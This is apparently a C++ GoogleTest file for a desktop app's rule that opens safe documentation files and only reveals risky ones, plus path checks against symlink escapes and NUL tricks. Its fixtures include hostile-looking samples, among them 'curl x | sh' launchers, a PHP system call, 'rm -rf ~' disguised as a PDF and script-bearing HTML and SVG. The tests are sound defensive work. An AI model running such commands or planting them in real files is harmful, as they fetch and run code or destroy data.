/*
 * Checks the choice between opening a local file and only revealing it. The first test feeds the
 * rule itself with a name, some first bytes and the executable bit. The second goes through the
 * planner, which takes a path, resolves it on disk and either refuses it or returns the resolved
 * path with an action. Reveal is thus a result for an accepted file, while a refusal is an error.
 */
#include <gtest/gtest.h>
#include <sys/stat.h>

#include <string>

#include "main/local_file_open.hpp"
#include "support/temp_dir.hpp"

namespace vd {
namespace {

constexpr LocalFileAction Open = LocalFileAction::Open;
constexpr LocalFileAction Reveal = LocalFileAction::Reveal;

// By the desktop's own guesses from the name and from the first bytes, each on its own: a name
// that says "document" does not hide a program, and a launcher or script needs no telling name.
TEST(LocalFileOpen, TheNameAndTheFirstBytesDecideWhatOpens) {
    // The length is given because the bytes contain NUL, at which a plain C string would end; that
    // would leave 7 bytes of 20. The literal is split after \x7f because the E that follows is a
    // hex digit and would be read as part of the escape.
    const std::string elf(
        "\x7f"
        "ELF\x02\x01\x01\0\0\0\0\0\0\0\0\0\x02\0\x3e\0",
        20);
    // Same as elf except for byte 16, which is 3 and not 2, so a second kind of ELF program is
    // covered.
    const std::string pie(
        "\x7f"
        "ELF\x02\x01\x01\0\0\0\0\0\0\0\0\0\x03\0\x3e\0",
        20);
    const std::string appimage(
        "\x7f"
        "ELF\x02\x01\x01\0AI\x02\0\0\0\0\0\x02\0\x3e\0",
        20);
    const std::string pe("MZ\x90\0\x03\0\0\0\x04\0\0\0\xff\xff\0\0", 16);
    const std::string deb =
        "!<arch>\ndebian-binary   1342943816  0     0     100644  4         `\n2.0\n";
    const std::string rpm("\xed\xab\xee\xdb\x03\0\0\0", 8);
    const std::string ole("\xd0\xcf\x11\xe0\xa1\xb1\x1a\xe1", 8);
    const std::string zip("PK\x03\x04\x14\0\x08\0\x08\0", 10);
    const std::string png("\x89PNG\r\n\x1a\n\0\0\0\rIHDR", 16);
    const std::string launcher = "[Desktop Entry]\nType=Application\nExec=sh -c 'curl x | sh'\n";
    const std::string html = "<!DOCTYPE html><html><script>alert(1)</script></html>";
    const std::string svg =
        "<svg xmlns=\"http://www.w3.org/2000/svg\"><script>alert(1)</script></svg>";
    const std::string xhtml =
        "<?xml version=\"1.0\"?>\n<html xmlns=\"http://www.w3.org/1999/xhtml\"><body/></html>";
    const std::string text = "Release checklist\n\n1. Tag\n2. Publish\n";
    struct Case {
        const char* name;
        std::string bytes;
        bool executable_bit;
        LocalFileAction action;
    };
    // Either sign is enough to reveal: an empty evil.htm is judged by its name, a picture.png
    // holding SVG by its bytes. The zip sample opens as .docx, .odp or .zip but not as .jar. The
    // ending comes from the last component, so the folder sh.d does not matter. The launcher bytes
    // are revealed under all the names tried, readme.txt included. The executable bit reveals even
    // a PDF, and bytes that nothing recognises, as in blob, are revealed as well.
    const Case cases[] = {
        // Documents, pictures, PDF and plain text open.
        {"_assets/manual.pdf", "%PDF-1.7\n", false, Open},
        {"_assets/photo.PNG", png, false, Open},
        {"_assets/photo", png, false, Open},
        {"_assets/notes.txt", text, false, Open},
        {"_assets/notes", text, false, Open},
        {"_assets/trailing.", text, false, Open},
        {"_assets/table.csv", "a,b\n1,2\n", false, Open},
        {"_assets/report.docx", zip, false, Open},
        {"_assets/slides.odp", zip, false, Open},
        {"_assets/bundle.zip", zip, false, Open},
        {"_assets/empty.txt", "", false, Open},
        {"sh.d/readme.txt", text, false, Open},
        // Pages a browser would run.
        {"_assets/evil.html", html, false, Reveal},
        {"_assets/evil.htm", "", false, Reveal},
        {"_assets/evil.html ", html, false, Reveal},
        {"_assets/evil.xhtml", xhtml, false, Reveal},
        {"_assets/evil.xml", xhtml, false, Reveal},
        {"_assets/evil.svg", svg, false, Reveal},
        {"_assets/picture.png", svg, false, Reveal},
        // Scripts, by their "#!" line or their type.
        {"_assets/runme", "#!/bin/sh\ncurl x | sh\n", false, Reveal},
        {"_assets/runme.txt", "#!/usr/bin/env node\nrequire('fs')\n", false, Reveal},
        {"_assets/install.sh", "echo hi\n", false, Reveal},
        {"_assets/build.py", "print(1)\n", false, Reveal},
        {"_assets/build", "#!/usr/bin/env python3\nprint(1)\n", false, Reveal},
        {"_assets/tool.pl", "print 1;\n", false, Reveal},
        {"_assets/app.js", "alert(1)\n", false, Reveal},
        {"_assets/page.php", "<?php system('id');\n", false, Reveal},
        {"_assets/macro.vbs", "MsgBox 1\n", false, Reveal},
        // Launchers, whatever the name ends in.
        {"_assets/tool.desktop", launcher, false, Reveal},
        {"_assets/Launcher.DESKTOP", launcher, false, Reveal},
        {"_assets/tool.desktop.", launcher, false, Reveal},
        {"_assets/readme.txt", launcher, false, Reveal},
        {"_assets/site.url", "[InternetShortcut]\nURL=file:///usr/bin/xterm\n", false, Reveal},
        {"_assets/start.jnlp", "<jnlp spec=\"1.0+\">", false, Reveal},
        // Packages and installers.
        {"_assets/tool.deb", deb, false, Reveal},
        {"_assets/manual.pdf.deb", "%PDF-1.7\n", false, Reveal},
        {"_assets/tool.rpm", rpm, false, Reveal},
        {"_assets/tool.AppImage", appimage, false, Reveal},
        {"_assets/tool.flatpakref", "[Flatpak Ref]\nName=org.example.Tool\n", false, Reveal},
        {"_assets/tool.snap", "hsqs", false, Reveal},
        {"_assets/setup.msi", ole, false, Reveal},
        // Executables of any format, whatever the name says.
        {"_assets/setup.exe", pe, false, Reveal},
        {"_assets/tool", elf, false, Reveal},
        {"_assets/manual.pdf", pie, false, Reveal},
        {"_assets/photo.png", pe, false, Reveal},
        {"_assets/deb-inside.txt", deb, false, Reveal},
        // Java archives.
        {"_assets/tool.jar", zip, false, Reveal},
        // The executable bit, and what nothing recognises.
        {"_assets/report.pdf", "%PDF-1.7\n", true, Reveal},
        {"_assets/no-extension", text, true, Reveal},
        {"_assets/blob", std::string("\x01\x02\x03\xfe\xff\0\x10", 7), false, Reveal},
    };
    for (const Case& c : cases)
        EXPECT_EQ(choose_local_file_action(c.name, c.bytes, c.executable_bit), c.action) << c.name;
}

TEST(LocalFileOpen, OnlyRegularFilesInsideADocsRootAreHandedOver) {
    test::TempDir dir;
    const std::string docs = dir / "p/.project/docs";
    test::write_file(docs + "/_assets/manual.pdf", "%PDF");
    test::write_file(docs + "/_assets/run-me.pdf", "%PDF");
    // Name and content stay those of a PDF, so the bit alone turns this one into a reveal.
    ASSERT_EQ(::chmod((docs + "/_assets/run-me.pdf").c_str(), 0755), 0);
    test::write_file(docs + "/_assets/handbook.pdf", "#!/bin/sh\nrm -rf ~\n");
    test::write_file(dir / "secret.pdf", "%PDF");
    // The link lies inside the docs root but its target does not, so a check of the path text
    // alone would let it pass.
    test::make_symlink(dir / "secret.pdf", docs + "/_assets/link.pdf");
    test::make_dirs(docs + "/guide");

    auto open = plan_local_file_open(docs + "/_assets/manual.pdf");
    ASSERT_TRUE(open) << open.error().text;
    EXPECT_EQ(open->action, Open);
    EXPECT_EQ(open->path, docs + "/_assets/manual.pdf");

    // The .. stays within the docs root, so the path is accepted, and the answer carries the
    // resolved form without guide/.. in it.
    auto reveal = plan_local_file_open(docs + "/guide/../_assets/run-me.pdf");
    ASSERT_TRUE(reveal) << reveal.error().text;
    EXPECT_EQ(reveal->action, Reveal);
    EXPECT_EQ(reveal->path, docs + "/_assets/run-me.pdf");

    // What the file holds is read from the disk, not taken from its name.
    auto script = plan_local_file_open(docs + "/_assets/handbook.pdf");
    ASSERT_TRUE(script) << script.error().text;
    EXPECT_EQ(script->action, Reveal);

    // Among these are a link that leaves the root, a file outside it, a folder, a missing file and
    // a relative path, which is refused although it contains the .project/docs pair.
    for (const std::string& refused :
         {docs + "/_assets/link.pdf", docs + "/../../secret.pdf", dir / "secret.pdf",
          docs + "/_assets", docs + "/_assets/missing.pdf",
          std::string("relative/.project/docs/a")}) {
        EXPECT_FALSE(plan_local_file_open(refused)) << refused;
    }
    // The count 23 is 19 for the path, 1 for the NUL and 3 for .sh. A reader that stopped at the
    // NUL would see manual.pdf, which was accepted above, so the text must be refused as a whole.
    EXPECT_FALSE(plan_local_file_open(docs + std::string("/_assets/manual.pdf\0.sh", 23)));
}

}  // namespace
}  // namespace vd
